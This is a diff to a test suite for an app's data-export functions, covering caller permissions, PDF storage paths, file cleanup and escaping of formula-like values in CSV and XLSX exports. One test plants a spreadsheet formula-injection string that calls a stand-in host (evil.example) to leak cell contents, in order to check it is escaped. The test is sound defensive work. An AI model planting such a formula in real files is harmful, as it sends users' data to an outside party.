@@ -84,29 +84,34 @@ describe('export rights', () => {
     ['pending', 'permission-denied'],
     ['stranger', 'permission-denied'],
     ['signedOut', 'unauthenticated'],
-  ])('a caller who is %s gets %s from every export', async (grant, expected) => {
-    const A = await owner();
-    const B = await user();
-    if (grant === 'read' || grant === 'noRead' || grant === 'pending') {
-      await call(B.fb, 'requestConnection', { uidOther: A.uid });
-      if (grant !== 'pending') await call(A.fb, 'acceptConnection', { uidOther: B.uid });
-      if (grant === 'read')
-        await A.fb.database().ref(`connections/${A.uid}/${B.uid}`).update({ eventRead: true });
-    }
-    const caller = grant === 'owner' ? A.fb : B.fb;
-    if (grant === 'signedOut') await B.fb.auth().signOut();
-    const body = { uid: A.uid, ...range(T0 - DAY, T0 + 5 * DAY, { type: 'csv' }) };
-    const outcomes = [];
-    for (const name of ['createExport', 'exportToMedtronicXlsx', 'exportToCsv', 'exportToCsvFood'])
-      outcomes.push(await code(call(caller, name, body)));
-    expect(outcomes).toEqual([expected, expected, expected, expected]);
-  });
+  ])(
+    'a caller who is %s gets %s from every export',
+    async (grant, expected) => {
+      const A = await owner();
+      const B = await user();
+      if (grant === 'read' || grant === 'noRead' || grant === 'pending') {
+        await call(B.fb, 'requestConnection', { uidOther: A.uid });
+        if (grant !== 'pending') await call(A.fb, 'acceptConnection', { uidOther: B.uid });
+        if (grant === 'read')
+          await A.fb.database().ref(`connections/${A.uid}/${B.uid}`).update({ eventRead: true });
+      }
+      const caller = grant === 'owner' ? A.fb : B.fb;
+      if (grant === 'signedOut') await B.fb.auth().signOut();
+      const body = { uid: A.uid, ...range(T0 - DAY, T0 + 5 * DAY, { type: 'csv' }) };
+      const outcomes = [];
+      for (const name of ['createExport', 'exportToMedtronicXlsx', 'exportToCsv', 'exportToCsvFood'])
+        outcomes.push(await code(call(caller, name, body)));
+      expect(outcomes).toEqual([expected, expected, expected, expected]);
+      // The first export starts the worker thread that writes the files.
+    },
+    20_000,
+  );
 
   it('the PDF lies where only its caller reads it', async () => {
     const A = await owner();
     const B = await user();
     const { destination } = await call(A.fb, 'createExport', { uid: A.uid, ...range(T0, T0 + DAY) });
-    expect(destination).toMatch(new RegExp(`^exports/${A.uid}/[0-9a-f]+\\.pdf$`));
+    expect(destination).toMatch(new RegExp(`^exports/${A.uid}/\\d+-[0-9a-f]+\\.pdf$`));
     const url = await A.fb.storage().ref(destination).getDownloadURL();
     const bytes = new Uint8Array(await (await fetch(url)).arrayBuffer());
     expect(new TextDecoder().decode(bytes.slice(0, 5))).toBe('%PDF-');
@@ -178,6 +183,36 @@ describe('export ranges and files', () => {
     await book.xlsx.load(Buffer.from(xlsx.base64, 'base64') as never);
     const cell = book.worksheets[0].getCell('B2');
     expect([cell.type, cell.value]).toEqual([ExcelJS.ValueType.String, `'=HYPERLINK("x")`]);
+  });
+
+  it("an event's type, value and details that start like a formula are text in every file", async () => {
+    const A = await user();
+    const planted = '=HYPERLINK("http://evil.example/?"&A1,"x")';
+    await A.fb.database().ref(`events/${A.uid}/x1`).set({ type: planted, timestamp: T0, value: '+1' });
+    const body = { uid: A.uid, ...range(T0 - DAY, T0 + DAY) };
+    const csv = await call(A.fb, 'exportToCsv', { ...body, type: 'csv' });
+    const rows = Papa.parse<string[]>(Buffer.from(csv.base64, 'base64').toString('utf8')).data;
+    expect(rows[1].slice(1, 3)).toEqual([`'${planted}`, "'+1"]);
+    const xlsx = await call(A.fb, 'exportToCsv', { ...body, type: 'xlsx' });
+    const book = new ExcelJS.Workbook();
+    await book.xlsx.load(Buffer.from(xlsx.base64, 'base64') as never);
+    const cell = book.worksheets[0].getCell('B2');
+    expect([cell.type, cell.value]).toEqual([ExcelJS.ValueType.String, `'${planted}`]);
+  });
+
+  it('a report older than a day, or of a name of no time, goes at the next export', async () => {
+    const A = await owner();
+    const old = `exports/${A.uid}/${Date.now() - 2 * 86_400_000}-ab.pdf`;
+    const unnamed = `exports/${A.uid}/0a1b.pdf`;
+    const fresh = `exports/${A.uid}/${Date.now() - 60_000}-cd.pdf`;
+    for (const path of [old, unnamed, fresh])
+      test.server.engine.admin.storage.put(path, new Uint8Array([1]), 'application/pdf');
+    await call(A.fb, 'createExport', { uid: A.uid, ...range(T0, T0 + DAY) });
+    const kept = test.server.engine.backend.files.list(`exports/${A.uid}/`);
+    expect(kept).toContain(fresh);
+    expect(kept).not.toContain(old);
+    expect(kept).not.toContain(unnamed);
+    expect(kept).toHaveLength(2);
   });
 
   it.each<[string, object]>([
